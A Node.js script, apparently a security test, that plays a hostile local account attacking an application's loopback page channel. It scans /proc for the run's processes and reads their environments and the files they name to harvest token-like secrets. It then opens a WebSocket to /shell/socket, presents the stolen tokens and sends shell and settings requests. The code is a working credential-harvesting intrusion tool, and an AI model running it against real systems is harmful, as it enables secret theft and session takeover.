// Another account on the machine going for the window's page channel while the application starts: it watches
// the command lines of the run's processes (those under the process named on its command line: the machine is
// shared with other runs, which it leaves alone), reads every file and folder they name and their environments,
// and on every loopback address it finds fetches the page, follows any redirect with its cookies and opens the
// page socket, presenting every secret-looking text it has collected. "stop" on its input ends the watch, as does
// its first way in; it then prints what each port answered as JSON.
import { randomBytes } from 'node:crypto';
import { readdir, readFile, stat } from 'node:fs/promises';
import { connect } from 'node:net';
import { clearTimeout, setImmediate, setTimeout } from 'node:timers';

const ancestor = Number(process.argv[2]);
const urls = new Set();
const ports = new Set();
const files = new Set();
const candidates = new Set();
/** What each port answered: "refused", "reset", "closed", "silent" or "answered" (a frame came back). */
const outcomes = {};
const readable = [];
let stopping = false;

function note(port, outcome) {
  (outcomes[port] ??= []).push(outcome);
  if (outcome === 'answered') stopping = true;
}

function collect(text) {
  for (const match of text.matchAll(/[A-Za-z0-9_-]{24,}/g)) candidates.add(match[0]);
}

async function ours(pid) {
  for (let current = pid, depth = 0; current > 1 && depth < 64; depth++) {
    if (current === ancestor) return true;
    const text = await readFile(`/proc/${current}/stat`, 'utf8').catch(() => '');
    current = Number(text.slice(text.lastIndexOf(')') + 2).split(' ')[1]);
  }
  return false;
}

function frame(text) {
  const payload = Buffer.from(text);
  const mask = randomBytes(4);
  const header =
    payload.length < 126
      ? Buffer.from([0x81, 0x80 | payload.length])
      : Buffer.from([0x81, 0x80 | 126, payload.length >> 8, payload.length & 255]);
  return Buffer.concat([header, mask, payload.map((byte, i) => byte ^ mask[i % 4])]);
}

/** One raw HTTP exchange: the status line and headers, or undefined when the connection gave none. */
function exchange(port, lines) {
  return new Promise((resolve) => {
    const socket = connect(port, '127.0.0.1');
    let got = '';
    const timer = setTimeout(() => socket.destroy(), 1500);
    socket.on('connect', () => socket.write(lines.join('\r\n') + '\r\n\r\n'));
    socket.on('data', (chunk) => {
      got += chunk.toString('latin1');
      if (got.includes('\r\n\r\n')) socket.destroy();
    });
    socket.on('error', () => undefined);
    socket.on('close', () => {
      clearTimeout(timer);
      resolve(got === '' ? undefined : got.slice(0, got.indexOf('\r\n\r\n')));
    });
  });
}

async function fetchPage(port, path) {
  const head = await exchange(port, [`GET ${path} HTTP/1.1`, `Host: 127.0.0.1:${port}`, 'Connection: close']);
  if (head === undefined) return note(port, 'reset');
  const cookies = [...head.matchAll(/^set-cookie:\s*([^;\r\n]+)/gim)].map((m) => m[1]);
  collect(head);
  const location = /^location:\s*(\S+)/im.exec(head)?.[1];
  if (location !== undefined && location.startsWith('/')) await fetchPage(port, location);
  return cookies.join('; ');
}

function openChannel(port, cookie) {
  return new Promise((resolve) => {
    const socket = connect(port, '127.0.0.1');
    let buffer = Buffer.alloc(0);
    let upgraded = false;
    let outcome;
    const finish = (how) => {
      outcome ??= how;
      socket.destroy();
    };
    const timer = setTimeout(() => finish(upgraded ? 'silent' : 'no answer'), 2000);
    socket.on('connect', () =>
      socket.write(
        [
          'GET /shell/socket HTTP/1.1',
          `Host: 127.0.0.1:${port}`,
          `Origin: http://127.0.0.1:${port}`,
          'Upgrade: websocket',
          'Connection: Upgrade',
          `Sec-WebSocket-Key: ${randomBytes(16).toString('base64')}`,
          'Sec-WebSocket-Version: 13',
          ...(cookie ? [`Cookie: ${cookie}`] : []),
        ].join('\r\n') + '\r\n\r\n',
      ),
    );
    socket.on('data', (chunk) => {
      buffer = Buffer.concat([buffer, chunk]);
      if (!upgraded) {
        const end = buffer.indexOf('\r\n\r\n');
        if (end === -1) return;
        const head = buffer.subarray(0, end).toString('latin1');
        buffer = buffer.subarray(end + 4);
        if (!head.startsWith('HTTP/1.1 101')) return finish('refused');
        upgraded = true;
        for (const token of candidates) socket.write(frame(JSON.stringify({ token })));
        const size = { width: 800, height: 480 };
        socket.write(
          frame(JSON.stringify({ ch: 'shell:hello', id: 1, args: [{ inner: size, outer: size }] })),
        );
        socket.write(frame(JSON.stringify({ ch: 'settings.getAll', id: 2, args: [] })));
      }
      if (buffer.length > 0) finish('answered');
    });
    socket.on('error', () => finish(upgraded ? 'closed' : 'reset'));
    socket.on('close', () => {
      clearTimeout(timer);
      outcome ??= upgraded ? 'closed' : 'reset';
      note(port, outcome);
      resolve();
    });
  });
}

async function attack(port, path) {
  const cookie = await fetchPage(port, path);
  await openChannel(port, cookie);
}

async function readAll(path, depth = 0) {
  if (files.has(path) || depth > 3) return;
  files.add(path);
  const info = await stat(path).catch(() => undefined);
  if (info?.isDirectory()) {
    const names = await readdir(path).catch(() => []);
    if (names.length > 0) readable.push(path);
    await Promise.all(names.map((name) => readAll(`${path}/${name}`, depth + 1)));
  } else if (info?.isFile() && info.size < 1 << 20) {
    const text = await readFile(path, 'latin1').catch(() => undefined);
    if (text !== undefined) {
      readable.push(path);
      collect(text);
    }
  }
}

async function scan() {
  const pids = (await readdir('/proc').catch(() => [])).filter((name) => /^\d+$/.test(name)).map(Number);
  const attempts = [];
  for (const pid of pids) {
    const args = (await readFile(`/proc/${pid}/cmdline`, 'utf8').catch(() => '')).split('\0');
    if (!args.some((arg) => arg.includes('127.0.0.1') || arg.startsWith('--user-data-dir'))) continue;
    if (!(await ours(pid))) continue;
    const environment = await readFile(`/proc/${pid}/environ`, 'utf8').catch(() => undefined);
    if (environment !== undefined) collect(environment);
    for (const arg of args) {
      collect(arg);
      for (const match of arg.matchAll(/http:\/\/127\.0\.0\.1:(\d+)(\/[^\s"']*)?/g)) {
        const port = Number(match[1]);
        ports.add(port);
        if (urls.has(match[0])) continue;
        urls.add(match[0]);
        attempts.push(attack(port, match[2] ?? '/'));
      }
      const path = /^(?:--[a-z-]+=)?(\/[^\s]+)$/.exec(arg)?.[1];
      if (path !== undefined) attempts.push(readAll(path));
    }
  }
  await Promise.all(attempts);
}

process.stdin.setEncoding('utf8');
process.stdin.on('data', (text) => {
  if (text.includes('stop')) stopping = true;
});

console.log('watching');
while (!stopping) {
  await scan();
  await new Promise((resolve) => setImmediate(resolve));
}
// A last round on every port seen, with every secret collected since.
await Promise.all([...ports].flatMap((port) => [attack(port, '/'), attack(port, '/index.html')]));
console.log(
  JSON.stringify({ uid: process.getuid(), ports: [...ports], urls: [...urls], outcomes, readable }),
);
process.exit(0);
